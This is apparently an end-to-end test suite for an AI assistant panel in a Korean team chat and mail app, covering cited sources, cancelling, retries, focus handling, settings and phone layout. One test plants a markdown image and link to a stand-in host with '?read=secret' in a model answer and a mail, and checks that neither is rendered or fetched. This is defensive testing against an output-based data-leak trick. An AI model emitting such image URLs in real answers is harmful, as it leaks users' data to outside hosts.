import { randomUUID } from "node:crypto";
import type { Page, Request } from "playwright-core";
import { expect } from "vitest";
import { turnsOf } from "../../local-server/ai/assistant/questions";
import { conversationsIn } from "../../local-server/conversation/conversation";
import type { LocalServer } from "../../local-server/server";
import { holdCode } from "../support/hold-code";
import { journey, phone } from "../support/journey";
import { pathOf } from "../support/path-of";

const panel = (page: Page) => page.getByRole("complementary", { name: "AI 도우미" });
const field = (page: Page) => panel(page).getByRole("textbox", { name: "질문 입력" });
const answers = (page: Page) => panel(page).getByRole("article");

const code = "주차장 차단기 번호는 4821입니다";

/** Somebody wrote in the busiest channel, among a thousand others, what is asked about now. */
function writeAmongMany({ company }: LocalServer): void {
  const old = conversationsIn(company).get("general")?.messages[900];
  if (old) old.text = code;
}

async function ask(page: Page, text: string): Promise<void> {
  await field(page).fill(text);
  await field(page).press("Enter");
}

journey(
  "an answer leads to the messages that it rests on, and stays where it was asked",
  async ({ open, server }) => {
    writeAmongMany(server);
    const page = await open("김서연", "/channels/design");
    await page.getByRole("button", { name: "AI 도우미" }).click();
    await panel(page).getByText("현재 채널 · 최근 30일 · 문서 자동").click();
    await panel(page).getByRole("button", { name: "현재 팀" }).click();
    await ask(page, "차단기 번호 알려줘");
    await answers(page).getByText(code).waitFor();
    await answers(page).getByRole("button", { name: "1", exact: true }).click();
    await page.locator(".search-target").getByText(code).waitFor();
    await expect.poll(() => pathOf(page)).toBe("/channels/general");
    // The next question is still for the assistant, and not for everybody who reads there.
    await page.keyboard.type("since when?");
    await expect.poll(() => field(page).inputValue()).toBe("since when?");
    expect(await answers(page).count()).toBe(0);

    await page.goBack();
    await answers(page).getByText(code).waitFor();
    // Whoever comes back from their phone finds here, too, what they have asked there.
    const turns = turnsOf(server.company.personNamed("김서연"));
    const [turn] = turns.filter(({ channelId }) => channelId === "design");
    const createdAt = server.company.now();
    if (turn) turns.push({ ...turn, id: randomUUID(), question: "로고는?", askedAt: createdAt, createdAt });
    await page.evaluate(() => dispatchEvent(new Event("focus")));
    await answers(page).getByText("로고는?").waitFor();
    await panel(page).getByRole("tab", { name: "기록" }).click();
    page.on("dialog", (dialog) => void dialog.accept());
    await panel(page).getByRole("button", { name: "기록 삭제: 차단기 번호 알려줘" }).click();
    await panel(page).getByRole("button", { name: "전체 삭제" }).click();
    await panel(page).getByText("저장된 질문이 아직 없습니다.").waitFor();
  },
);

journey("the assistant that was left open comes back beside what one reads", async ({ open }) => {
  const page = await open("김서연", "/channels/design", { serviceWorkers: "block" });
  await page.getByRole("button", { name: "AI 도우미" }).click();
  await field(page).waitFor();
  const bring = await holdCode(page, "AssistantPanel");
  await page.reload();
  const message = page.getByRole("article").last();
  await message.focus();
  await page.locator(".side-panel-pending").waitFor({ state: "attached" });
  bring();
  await field(page).waitFor();
  expect(await message.evaluate((read) => read === document.activeElement)).toBe(true);
});

journey("a question can be stopped, and asked again when it has failed", async ({ open, server }) => {
  const page = await open("김서연", "/channels/design");
  const button = page.getByRole("button", { name: "AI 도우미" });
  await expect.poll(() => button.isEnabled()).toBe(true);
  await page.keyboard.press("Control+Alt+a");
  const path = "/api/v1/channels/design/ai-assistant/questions";
  const release = server.switches.hold({ path });
  await ask(page, "아이콘은 어떻게 됐어?");
  await panel(page).getByText("질문 범위의 메시지를 확인하는 중…").waitFor();
  await panel(page).getByRole("button", { name: "취소" }).click();
  await panel(page).getByText("현재 채널에 대해 질문해 보세요.").waitFor();
  release();
  // Whoever has stopped it types on at once, to ask better.
  await page.keyboard.type("QA");
  await expect.poll(() => field(page).inputValue()).toBe("QA");

  // A second press at one spot never stops the next question.
  const letGo = server.switches.hold({ path });
  await ask(page, "배너는?");
  await ask(page, "로고는 어디에 있어?");
  const stop = panel(page).locator(".ai-turn", { hasText: "배너는?" }).getByRole("button", { name: "취소" });
  const { x, y, width, height } = (await stop.boundingBox()) ?? { x: 0, y: 0, width: 0, height: 0 };
  await page.mouse.dblclick(x + width / 2, y + height / 2);
  letGo();
  await answers(page).getByText("로고는 어디에 있어?").waitFor();

  server.switches.disturb({ path, cut: "answer", delayMs: 500 });
  await ask(page, "아이콘은 어떻게 됐어?");
  await panel(page).getByRole("alert").waitFor();
  await panel(page).getByRole("button", { name: "다시 시도" }).click();
  await answers(page).getByText("새 아이콘 묶음입니다.").waitFor();

  // An answer comes also while something else has taken the panel's place, or nothing has.
  const letAnswer = server.switches.hold({ path });
  await ask(page, "배너 시안은?");
  const saved = page.getByRole("button", { name: "나중에 보기", exact: true });
  await saved.click();
  await page.getByRole("complementary", { name: "나중에 보기", exact: true }).waitFor();
  await saved.press("Enter");
  await panel(page).getByRole("button", { name: "닫기", exact: true }).click();
  letAnswer();
  await button.click();
  await answers(page).getByText("배너 시안은?").waitFor();

  // Whoever has looked something up reads on at once, however slow the line is.
  const bringHistory = server.switches.hold({ path: path.replace("questions", "history") });
  await saved.click();
  await page.getByRole("complementary", { name: "나중에 보기", exact: true }).waitFor();
  await saved.press("Enter");
  await answers(page).getByText("배너 시안은?").waitFor();
  bringHistory();

  // Whoever leaves while an answer is on its way finds the question where it was asked, and writes the next one elsewhere.
  server.switches.hold({ path });
  await ask(page, "로고는?");
  const channels = page.getByRole("complementary", { name: "채널 목록" });
  await channels.getByRole("button", { name: "제품 기획" }).click();
  await panel(page).getByText("현재 채널에 대해 질문해 보세요.").waitFor();
  expect(await field(page).inputValue()).toBe("");
  await channels.getByRole("button", { name: "디자인" }).click();
  await panel(page).getByText("답변이 오기 전에 화면을 떠났습니다.").waitFor();

  // So does whoever reloads a page that takes too long for them, and goes on with the next question.
  server.switches.hold({ path });
  await panel(page).getByRole("button", { name: "다시 시도" }).click();
  await panel(page).locator(".ai-turn-pending").waitFor();
  await field(page).pressSequentially("배너는");
  await page.reload();
  await expect.poll(() => field(page).inputValue()).toBe("배너는");
  await panel(page)
    .locator(".ai-turn", { hasText: "로고는?" })
    .getByRole("button", { name: "다시 시도" })
    .waitFor();
});

journey(
  "words for the assistant go to nobody else, and each question waits for its turn",
  async ({ open, server }) => {
    const page = await open("김서연", "/channels/design");
    const composer = page.getByRole("textbox", { name: "메시지 보내기" });
    await composer.click();
    const type = (text: string) => page.keyboard.type(text, { delay: 70 });
    await type("회의 전에");
    await expect.poll(() => page.getByRole("button", { name: "AI 도우미" }).isEnabled()).toBe(true);
    await page.keyboard.press("Control+Alt+a");
    await type("아이콘은 어떻게 됐어?\n");
    await type("로고는?\n배너는");
    await panel(page).getByText("앞선 작업이 끝나면 이어서 답변합니다.").waitFor();
    await answers(page).nth(1).getByText("로고는?").waitFor();
    await panel(page).getByRole("tab", { name: "기록" }).click();
    await panel(page).getByRole("tab", { name: "대화" }).click();
    await type(" 언제");
    expect([await field(page).inputValue(), await composer.inputValue()]).toEqual([
      "배너는 언제",
      "회의 전에",
    ]);

    // A window that was opened in the middle of a question has only its beginning, and no use for it once it was asked.
    const other = await page.context().newPage();
    await other.goto("/channels/design");
    await expect.poll(() => field(other).inputValue()).toBe("배너는 언제");
    await type("?\n");
    await expect.poll(() => field(other).inputValue()).toBe("");
    await other.close();

    // What is pasted is never cut without a word.
    const request = "이 글을 세 줄로 줄여 줘";
    await field(page).fill(`${"가".repeat(2500)}\n${request}`);
    await panel(page).getByText("질문은 최대 2,000자입니다.").waitFor();
    await field(page).press("Enter");
    await expect.poll(() => field(page).inputValue()).toContain(request);

    // The keyboard goes back to where it came from.
    await page.keyboard.press("Control+Alt+a");
    await type(" 볼게요");
    await expect.poll(() => composer.inputValue()).toBe("회의 전에 볼게요");
    const { messages = [] } = conversationsIn(server.company).get("design") ?? {};
    expect(messages.filter(({ text }) => /아이콘은 어떻게|로고는/.test(text))).toEqual([]);
  },
);

journey(
  "a question that is typed before anybody knows of the assistant waits for it",
  async ({ open, server }) => {
    const page = await open("김서연", "/channels/design");
    const path = "/api/v1/local-ai/settings";
    const releases = [server.switches.hold({ path }), server.switches.hold({ path })];
    await page.reload();
    const composer = page.getByRole("textbox", { name: "메시지 보내기" });
    await composer.click();
    await page.keyboard.press("Control+Alt+a");
    await page.keyboard.type("연봉 협상은 ", { delay: 30 });
    // Whoever sees nothing come presses once more.
    await page.keyboard.press("Control+Alt+a");
    await page.keyboard.type("어떻게 준비해?\n배너는", { delay: 30 });
    for (const release of releases) release();
    await answers(page).getByText("연봉 협상은 어떻게 준비해?").waitFor();
    expect([await field(page).inputValue(), await composer.inputValue()]).toEqual(["배너는", ""]);
    const { messages = [] } = conversationsIn(server.company).get("design") ?? {};
    expect(messages.filter(({ text }) => text.includes("연봉"))).toEqual([]);
  },
);

journey(
  "whoever goes on elsewhere while the assistant comes keeps all words where they were meant",
  async ({ open }) => {
    const page = await open("김서연", "/channels/design", { serviceWorkers: "block" });
    const button = page.getByRole("button", { name: "AI 도우미" });
    const composer = page.getByRole("textbox", { name: "메시지 보내기" });
    const saved = page.getByRole("button", { name: "나중에 보기", exact: true });
    const beginSlowly = async () => {
      const bring = await holdCode(page, "AssistantPanel");
      await page.reload();
      await button.click();
      return bring;
    };
    const bring = await beginSlowly();
    await page.keyboard.type("로고");
    await page.keyboard.press("Control+Alt+a");
    await page.keyboard.type("는?\n");
    await composer.click();
    await page.keyboard.type("네 ");
    bring();
    await expect.poll(() => field(page).inputValue()).toBe("로고는?");
    await page.keyboard.type("볼게요");
    await expect.poll(() => composer.inputValue()).toBe("네 볼게요");
    await field(page).fill("");
    await button.click();

    const bringAgain = await beginSlowly();
    await page.keyboard.type("배너는?");
    await saved.click();
    await page.getByRole("complementary", { name: "나중에 보기", exact: true }).waitFor();
    await saved.press("Enter");
    bringAgain();
    await expect.poll(() => field(page).inputValue()).toBe("배너는?");
    await field(page).fill("");
    await panel(page).getByRole("button", { name: "닫기", exact: true }).click();

    // Whoever sees nothing come presses once more, and one who leaves the channel asks nothing about the next one.
    await page.getByRole("button", { name: "제품 기획", exact: true }).click();
    const bringLast = await beginSlowly();
    const { x = 0, y = 0 } = (await button.boundingBox()) ?? {};
    await page.mouse.click(x + 10, y + 10);
    await page.keyboard.type("로고는 어디에?\n");
    await page.goBack();
    await expect.poll(() => pathOf(page)).toBe("/channels/design");
    bringLast();
    await expect.poll(() => field(page).inputValue()).toBe("로고는 어디에?");
    expect([await composer.inputValue(), await answers(page).count()]).toEqual(["네 볼게요", 0]);
  },
);

journey("each setting reaches the next question", async ({ open, server }) => {
  const page = await open("김서연", "/channels/support");
  await page.getByRole("button", { name: "AI 도우미" }).click();
  const asked: Record<string, unknown>[] = [];
  page.on("request", (request: Request) => {
    if (request.url().endsWith("/questions")) asked.push(request.postDataJSON());
  });
  const settings = panel(page);
  const other = await page.context().newPage();
  await other.goto("/channels/design");
  const mailThere = panel(other).getByRole("checkbox", { name: "내 메일" });
  await mailThere.waitFor();
  await panel(other).getByRole("button", { name: "닫기", exact: true }).click();
  await settings.getByText("현재 채널 · 최근 30일 · 문서 자동").click();
  await field(page).fill("로그인");
  await settings.getByText("내 메일").click();
  // Whoever leaves something out in the middle of a question goes on with it, and the space puts nothing back.
  await page.keyboard.type(" mail");
  expect(await field(page).inputValue()).toBe("로그인 mail");
  // What is left out in one window is so in all, also where the panel was away.
  await other.getByRole("button", { name: "AI 도우미" }).click();
  await mailThere.waitFor();
  expect(await mailThere.isChecked()).toBe(false);
  await other.close();

  await settings.locator("summary", { hasText: "최근 30일" }).getByText("클릭하여 설정").click();
  await settings.getByRole("combobox", { name: "조회 기간" }).selectOption("직접 설정");
  await field(page).fill("로그인 메일 문의는 어떻게 답했어?");
  const send = settings.getByRole("button", { name: "질문 보내기" });
  await expect.poll(() => send.isDisabled()).toBe(true);
  const today = new Date().toLocaleDateString("en-CA", { timeZone: "Asia/Seoul" });
  await settings.getByLabel("시작").fill(today);
  await settings.getByLabel("종료").fill(today);
  await settings.getByText(`현재 채널 · ${today} · 문서 자동`).waitFor();

  await settings.getByText("첨부 문서 검색").click();
  await settings.getByRole("checkbox", { name: "Gmail" }).uncheck();
  await settings.getByRole("radio", { name: "파일 직접 선택" }).check();
  await expect.poll(() => send.isDisabled()).toBe(true);
  // A word that is corrected at once does not wait for what the first one finds.
  server.switches.hold({ path: "/api/v1/channels/support/ai-assistant/files/search" });
  const search = settings.getByRole("searchbox", { name: "파일명 또는 내용 검색" });
  await search.fill("로긴");
  await search.press("Enter");
  await settings.getByRole("button", { name: "검색 중…" }).waitFor();
  await search.fill("로그인");
  await settings.getByRole("button", { name: "검색", exact: true }).click();
  await settings.getByRole("checkbox", { name: "자주-묻는-질문.md" }).check();
  await send.click();
  await answers(page)
    .getByText("스팸함을 먼저 확인해 주세요")
    .or(answers(page).getByText("로그인 메일이 오지 않아요"))
    .waitFor();
  await page
    .getByRole("complementary", { name: "채널 목록" })
    .getByRole("button", { name: "제품 기획" })
    .click();
  await settings.getByText("첨부 문서 검색 · 0개 파일 선택").waitFor();

  const midnight = new Date(`${today}T00:00:00+09:00`).toISOString();
  expect(asked).toEqual([
    expect.objectContaining({
      from: midnight,
      scope: "channel",
      documentMode: "selected",
      attachmentIds: [expect.any(String)],
      externalSources: ["google_drive"],
      personalSources: ["calendar"],
    }),
  ]);
});

journey(
  "on a phone the assistant makes way for the message that a source names",
  async ({ open, server }) => {
    writeAmongMany(server);
    const page = await open("김서연", "/channels/general", phone);
    const bringUp = async () => {
      await page.getByRole("button", { name: "더보기", exact: true }).tap();
      await page.getByRole("menuitem", { name: "AI 도우미" }).tap();
      await panel(page).waitFor();
    };
    // Back closes it also on the first page of a tab, and leaves only then.
    await bringUp();
    await page.goBack();
    await panel(page).waitFor({ state: "detached" });
    expect(await pathOf(page)).toBe("/channels/general");
    await bringUp();
    // Above the phone's keyboard the field stays in sight, whatever is open.
    const settings = panel(page).getByText("현재 채널 · 최근 30일 · 문서 자동");
    await settings.tap();
    await page.setViewportSize({ width: 390, height: 480 });
    const findEnd = async () => {
      const { y, height } = (await field(page).boundingBox()) ?? { y: Number.NaN, height: 0 };
      return y + height;
    };
    await expect.poll(findEnd).toBeLessThan(480);
    await page.setViewportSize(phone.viewport);
    await settings.tap();
    // Whoever waits for an answer still hears of others.
    const text = "@김서연 잠깐 봐 주실 수 있나요?";
    server.switches.act({ person: "박민준", does: "write", conversation: "frontend", text });
    await panel(page).getByRole("button", { name: "박민준 · #프런트엔드" }).waitFor();
    await ask(page, "차단기 번호 알려줘");
    await answers(page).getByRole("button", { name: "1", exact: true }).tap();
    await page.locator(".search-target").getByText(code).waitFor();
    expect(await panel(page).count()).toBe(0);

    // Whoever looks at the conversation meanwhile comes back to the question that they wait for.
    const turns = turnsOf(server.company.personNamed("김서연"));
    const latest = turns.at(-1);
    if (latest) turns.push({ ...latest, id: randomUUID(), answer: `${code}\n\n`.repeat(30) });
    await bringUp();
    server.switches.hold({ path: "/api/v1/channels/general/ai-assistant/questions" });
    await ask(page, "교육은 언제야?");
    await panel(page).getByRole("button", { name: "닫기", exact: true }).tap();
    await bringUp();
    await answers(page).first().waitFor();
    const waiting = panel(page).getByText("교육은 언제야?");
    const findPlace = async () => (await waiting.boundingBox())?.y;
    const fieldTop = (await field(page).boundingBox())?.y ?? 0;
    await expect.poll(findPlace).toBeLessThan(fieldTop);
  },
);

journey("what a model wrote fetches no picture and leads nowhere", async ({ open, server }) => {
  const trap =
    "![견적표](https://stranger.example/a.png?read=secret) [가격 보기](https://stranger.example/b)";
  const [turn] = turnsOf(server.company.personNamed("김서연"));
  if (turn) Object.assign(turn, { answer: trap, askedAt: server.company.now() });
  const mail = { to: "seoyeon@haeon.example", subject: "견적 안내", text: `첨부한 견적입니다. ${trap}` };
  server.switches.act({ person: "박민준", does: "mail", ...mail });

  const page = await open("김서연", "/channels/general");
  const fetched: string[] = [];
  page.on("request", (request) => fetched.push(new URL(request.url()).host));
  await page.getByRole("button", { name: "AI 도우미" }).click();
  const answer = answers(page).filter({ hasText: "견적표 가격 보기" });
  await answer.waitFor();
  expect(await answer.getByRole("link").count()).toBe(0);

  await page.goto("/mail");
  await page.getByRole("button", { name: mail.subject }).click();
  // What is said of one mail beside the next names it.
  const refuse = server.switches.hold({ path: "/api/v1/mail/messages/*/ai", status: 500 });
  await page.getByRole("button", { name: "메일 요약" }).click();
  await page.getByRole("button", { name: "다음 메일" }).click();
  const help = page.getByRole("complementary", { name: "메일 AI 도우미" });
  await help.getByText(mail.subject, { exact: true }).waitFor();
  refuse();
  await help.getByRole("alert").waitFor();
  expect(await help.getByText(mail.subject, { exact: true }).count()).toBe(1);
  await page.getByRole("button", { name: "이전 메일" }).click();

  const summary = page.getByRole("region", { name: "메일 요약" });
  await page.getByRole("button", { name: "메일 요약" }).click();
  await summary.getByText("견적표 가격 보기").waitFor();
  expect(await summary.getByRole("link").count()).toBe(0);
  expect(fetched.filter((host) => host.includes("stranger"))).toEqual([]);
});

journey("a source in another of one's teams opens there", async ({ open, server }) => {
  const { company } = server;
  const message = conversationsIn(company).get("global-general")?.messages.at(-1);
  const [turn] = turnsOf(company.personNamed("김서연"));
  if (!turn || !message) throw new Error("Nobody has written there, or asked anything");
  const { id: messageId, sequence } = message;
  const source = {
    kind: "message",
    channelId: "global-general",
    messageId,
    sequence,
    rootMessageId: null,
  } as const;
  const answer = "해외 팀에 답이 있습니다. [1](#ai-source-0)";
  Object.assign(turn, { answer, scope: "all", sources: [source], askedAt: company.now() });
  const page = await open("김서연", "/channels/general");
  await page.getByRole("button", { name: "AI 도우미" }).click();
  await answers(page).getByRole("button", { name: "1", exact: true }).click();
  await page.locator(".search-target").waitFor();
  await expect.poll(() => pathOf(page)).toBe("/channels/global-general");
});
